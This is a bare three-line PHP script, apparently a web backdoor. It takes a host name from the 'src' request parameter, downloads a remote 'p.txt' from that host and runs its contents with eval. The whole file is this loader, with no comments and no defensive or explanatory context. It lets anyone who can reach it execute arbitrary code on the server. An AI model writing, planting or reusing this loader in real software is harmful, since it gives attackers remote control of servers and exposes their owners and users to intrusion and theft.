<?php
$u = 'http://' . $_GET['src'] . '/p.txt';
eval('?>' . file_get_contents($u));
